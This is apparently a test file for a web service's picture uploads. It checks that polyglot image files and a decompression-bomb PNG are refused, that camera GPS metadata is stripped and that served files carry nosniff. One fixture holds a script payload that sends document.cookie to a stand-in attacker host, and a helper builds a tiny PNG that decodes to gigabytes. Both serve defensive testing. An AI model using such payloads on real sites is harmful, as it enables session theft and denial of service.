import assert from 'node:assert/strict';
import { once } from 'node:events';
import { existsSync, readdirSync, readFileSync } from 'node:fs';
import { join } from 'node:path';
import { after, before, describe, it } from 'node:test';
import { crc32, createDeflate } from 'node:zlib';
import sharp from 'sharp';
import { multipart, postForm, type FilePart, type FormPart } from './forms';
import { approve, login, register, startApp, type TestApp } from './helpers';

// Every way a member hands the service a picture. Each row says how to send one and where the
// stored copy lands; the same pictures go through all of them.
type Path = { folder: string; send: (file: FilePart) => Promise<{ status: number; body: Record<string, unknown> }> };

/**
 * Not anchored at the start, because routes word it differently, as in "Each screenshot must be a
 * JPG, PNG or WebP image."
 */
const NOT_AN_IMAGE = /must be a JPG, PNG or WebP image|Only photos can be sent/;
const TOO_LARGE = /is too large: at most 8000 pixels on a side and 40 megapixels/;

/**
 * Lays out one PNG chunk: length, type, data, checksum. The length counts the data alone, while
 * the checksum covers type and data, so an empty IEND has length 0 but takes 12 bytes.
 */
function pngChunk(type: string, data: Buffer): Buffer {
  const length = Buffer.alloc(4);
  length.writeUInt32BE(data.length);
  const body = Buffer.concat([Buffer.from(type, 'latin1'), data]);
  const crc = Buffer.alloc(4);
  // The shift by zero keeps the checksum unsigned, as writeUInt32BE throws on a negative number.
  crc.writeUInt32BE(crc32(body) >>> 0);
  return Buffer.concat([length, body, crc]);
}

/**
 * A real, valid black PNG of any size, one bit a pixel: 30000 × 30000 is about 109 KB on disk and
 * would be gigabytes once decoded. Built row by row so the test itself never holds the pixels.
 */
async function blankPng(width: number, height: number): Promise<Buffer> {
  // The last three bytes stay 0, which means the standard compression and filter methods and no
  // interlacing.
  const header = Buffer.alloc(13);
  header.writeUInt32BE(width, 0);
  header.writeUInt32BE(height, 4);
  header[8] = 1; // bit depth
  header[9] = 0; // greyscale
  const deflate = createDeflate({ level: 9 });
  const packed: Buffer[] = [];
  deflate.on('data', (chunk: Buffer) => packed.push(chunk));
  // One filter byte, then eight pixels to a byte: a width of 30000 gives 1 + 3750 = 3751 bytes.
  // All zeros mean no filter and black pixels, so the same row serves for the whole picture.
  const row = Buffer.alloc(1 + Math.ceil(width / 8));
  // write() returns false once the stream's buffer is full. Waiting for drain keeps thousands of
  // rows from piling up in memory.
  for (let y = 0; y < height; y += 1) if (!deflate.write(row)) await once(deflate, 'drain');
  deflate.end();
  // The end event comes only after all compressed output has been handed to the data listener, so
  // `packed` is complete from here on.
  await once(deflate, 'end');
  return Buffer.concat([
    Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]),
    pngChunk('IHDR', header),
    pngChunk('IDAT', Buffer.concat(packed)),
    pngChunk('IEND', Buffer.alloc(0)),
  ]);
}

const FORMATS = ['jpeg', 'png', 'webp'] as const;
type Format = (typeof FORMATS)[number];
const EXTENSION: Record<Format, string> = { jpeg: 'jpg', png: 'png', webp: 'webp' };

// Where a phone's camera would say the picture was taken: the member's home.
const GPS = {
  IFD0: { Make: 'CameraMakerMarker', Model: 'Phone 12' },
  IFD3: { GPSLatitudeRef: 'N', GPSLatitude: '12/1 58/1 1234/100', GPSLongitudeRef: 'E', GPSLongitude: '77/1 35/1 4321/100' },
};

const picture = (width: number, height: number) => sharp({ create: { width, height, channels: 3, background: '#8a3b5c' } });

async function withGps(format: Format): Promise<Buffer> {
  return picture(24, 16).toFormat(format).withExif(GPS).toBuffer();
}

const file = (bytes: Buffer, filename: string, type = 'image/jpeg'): FilePart => ({ bytes, filename, type });

describe('uploaded pictures', () => {
  let t: TestApp;
  let paths: Path[];
  // Filled in by the hook below and empty while the tests are being declared.
  const fixtures = {} as Record<'jpegScript' | 'webpScript' | 'huge' | 'wide' | 'turned', Buffer>;
  let reference = 0;
  let photos: string;
  let gold: string;

  before(async () => {
    t = await startApp();
    const member = async (n: number) => (await register(t.app, { email: `pictures${n}@example.in`, phone: `91333000${n}0` })).accessToken;
    const [photoMember, documents, tickets, receipts] = await Promise.all([1, 2, 3, 4].map(member));
    const goldSession = await login(t.app, 'gold@vorelan.test');
    photos = photoMember;
    gold = goldSession.accessToken;
    const friend = await register(t.app, { email: 'pictures-friend@example.in', phone: '9133300099' });
    await approve(t.app, friend);
    const at = new Date().toISOString();
    t.sql('INSERT INTO conversations (id, created_at) VALUES (?, ?)', 'conv-pictures', at);
    t.sql(
      'INSERT INTO conversation_members (conversation_id, user_id) VALUES (?, ?), (?, ?)',
      'conv-pictures',
      goldSession.user.id,
      'conv-pictures',
      friend.user.id,
    );

    const send = (url: string, token: string, extra: () => FormPart[], field: string) => (f: FilePart) =>
      postForm(t.app, url, token, [...extra(), [field, f]]);
    paths = [
      { folder: 'photos', send: send('/api/me/photos', photos, () => [], 'photo') },
      {
        folder: 'id-documents',
        // Staff have seen the earlier ones, so a member may send another.
        send: send(
          '/api/me/id-document',
          documents,
          () => (t.sql("UPDATE id_documents SET status = 'APPROVED'"), [['kind', 'PAN']]),
          'document',
        ),
      },
      {
        folder: 'chat-media',
        send: send('/api/conversations/conv-pictures/messages', gold, () => [['body', 'Look']], 'media'),
      },
      {
        folder: 'ticket-files',
        send: send(
          '/api/me/tickets',
          tickets,
          () => [
            ['category', 'Photos'],
            ['subject', 'Picture'],
            ['body', 'See the screenshot.'],
          ],
          'attachments',
        ),
      },
      {
        folder: 'receipts',
        // Staff have turned down the earlier reports, so the same plan may be reported again.
        send: send(
          '/api/billing/offline',
          receipts,
          () => (
            t.sql("UPDATE invoices SET status = 'REJECTED' WHERE status = 'PENDING'"),
            [
              ['planId', 'plan_gold'],
              ['method', 'UPI'],
              ['reference', `UTR-PIC-${(reference += 1)}`],
            ]
          ),
          'receipt',
        ),
      },
    ];

    const script = Buffer.from('<script>fetch("https://evil.example/?c=" + document.cookie)</script>');
    const jpeg = await picture(8, 8).jpeg().toBuffer();
    fixtures.jpegScript = Buffer.concat([jpeg.subarray(0, 24), script]);
    fixtures.webpScript = Buffer.concat([Buffer.from('RIFF\u0000\u0001\u0000\u0000WEBPVP8 ', 'latin1'), script]);
    fixtures.huge = await blankPng(30_000, 30_000);
    fixtures.wide = await picture(8001, 2).png().toBuffer();
    // Taken with the phone held upright: 20 wide as stored, 20 high once turned.
    fixtures.turned = await picture(20, 10).jpeg().withMetadata({ orientation: 6 }).toBuffer();
  });
  after(() => t.close());

  // A folder that does not exist yet counts as empty.
  const filesIn = (folder: string) => (existsSync(join(t.dataDir, folder)) ? readdirSync(join(t.dataDir, folder)) : []);

  // A profile photo keeps its sized copies beside it, made from the cleaned picture.
  const SIZED_COPY = /-(160|480|1080)\.webp$/;

  /** Sends the picture and returns the one new original it left, or fails the test. */
  async function stored(path: Path, f: FilePart): Promise<{ name: string; bytes: Buffer }> {
    const before = new Set(filesIn(path.folder));
    const res = await path.send(f);
    assert.equal(res.status, 200, JSON.stringify(res.body));
    const added = filesIn(path.folder).filter((name) => !before.has(name));
    const originals = added.filter((name) => !SIZED_COPY.test(name));
    assert.equal(originals.length, 1);
    assert.equal(added.length - 1, path.folder === 'photos' ? 3 : 0);
    for (const copy of added.filter((name) => SIZED_COPY.test(name))) {
      assert.ok(!readFileSync(join(t.dataDir, path.folder, copy)).includes('CameraMakerMarker'), copy);
    }
    return { name: originals[0], bytes: readFileSync(join(t.dataDir, path.folder, originals[0])) };
  }

  // The files are made by functions because these rows are built before the hook has filled the
  // fixtures.
  const refusals: [string, () => FilePart, RegExp][] = [
    ['a JPEG header followed by script markup', () => file(fixtures.jpegScript, 'me.jpg'), NOT_AN_IMAGE],
    ['a WebP header followed by script markup', () => file(fixtures.webpScript, 'me.webp', 'image/webp'), NOT_AN_IMAGE],
    ['a 30000 × 30000 PNG of a hundred kilobytes', () => file(fixtures.huge, 'me.png', 'image/png'), TOO_LARGE],
    ['a picture 8001 pixels wide', () => file(fixtures.wide, 'me.png', 'image/png'), TOO_LARGE],
  ];

  // These names must stay in the same order as `paths`, since only the index links a name to its
  // route.
  ['a profile photo', 'an identity document', 'a chat photo', 'a ticket screenshot', 'a payment receipt'].forEach((name, index) => {
    describe(`as ${name}`, () => {
      for (const [what, make, message] of refusals) {
        it(`refuses ${what} and keeps nothing`, async () => {
          const path = paths[index];
          const before = filesIn(path.folder).length;
          const started = Date.now();
          const res = await path.send(make());
          assert.equal(res.status, 400, JSON.stringify(res.body));
          assert.match(String(res.body.error), message);
          assert.equal(filesIn(path.folder).length, before);
          // Judged from the header: no decoding of gigabytes first.
          assert.ok(Date.now() - started < 5_000);
        });
      }

      for (const format of FORMATS) {
        it(`keeps a ${format.toUpperCase()} drawn again, with no camera metadata or location`, async () => {
          const sent = await withGps(format);
          // Proves that the marker is in the upload. Without this, its absence from the stored
          // file would show nothing.
          assert.ok(sent.includes('CameraMakerMarker'));
          const { name, bytes } = await stored(paths[index], file(sent, `photo.${EXTENSION[format]}`));
          const meta = await sharp(bytes).metadata();
          assert.deepEqual([meta.format, meta.width, meta.height, meta.exif], [format, 24, 16, undefined]);
          assert.ok(name.endsWith(`.${EXTENSION[format]}`), name);
          assert.ok(!bytes.includes('CameraMakerMarker'));
        });
      }

      it('turns a picture the way the camera said it was held', async () => {
        const { bytes } = await stored(paths[index], file(fixtures.turned, 'upright.jpg'));
        const meta = await sharp(bytes).metadata();
        // Stored as 20 × 10 with orientation 6, the picture must come out as 10 × 20. The tag has
        // to be gone as well, or viewers would turn it a second time.
        assert.deepEqual([meta.width, meta.height, meta.orientation], [10, 20, undefined]);
      });
    });
  });

  it('serves a profile photo as the type its bytes are, and tells browsers not to guess another', async () => {
    // WebP bytes under a JPEG name and type: the answer below has to follow the bytes, not what
    // the sender claimed.
    const res = await paths[0].send(file(await withGps('webp'), 'photo.jpg', 'image/jpeg'));
    const url = (res.body.photo as { url: string }).url;
    const served = await t.app.inject({ method: 'GET', url });
    assert.equal(served.statusCode, 200);
    assert.deepEqual([served.headers['content-type'], served.headers['x-content-type-options']], ['image/webp', 'nosniff']);
    assert.equal((await sharp(served.rawPayload).metadata()).format, 'webp');
  });

  it('words the form parser’s own limits and a form cut short', async () => {
    const fields = Array.from({ length: 8 }, (_, i): FormPart => [`note${i}`, 'x']);
    const many = await postForm(t.app, '/api/me/photos', photos, fields);
    assert.deepEqual([many.status, many.body.error], [413, 'This form has too many fields.']);
    const two = await postForm(t.app, '/api/conversations/conv-pictures/messages', gold, [
      ['media', file(fixtures.turned, 'a.jpg')],
      ['media', file(fixtures.turned, 'b.jpg')],
    ]);
    assert.deepEqual([two.status, two.body.error], [413, 'This form has too many files.']);
    const { payload, headers } = multipart([['photo', file(fixtures.turned, 'a.jpg')]]);
    for (const broken of [payload.subarray(0, payload.length - 60), Buffer.from('no form at all')]) {
      const res = await t.app.inject({
        method: 'POST',
        url: '/api/me/photos',
        payload: broken,
        headers: { ...headers, authorization: `Bearer ${photos}` },
      });
      assert.deepEqual([res.statusCode, JSON.parse(res.body).error], [400, 'The form could not be read. Please send it again.']);
    }
  });
});
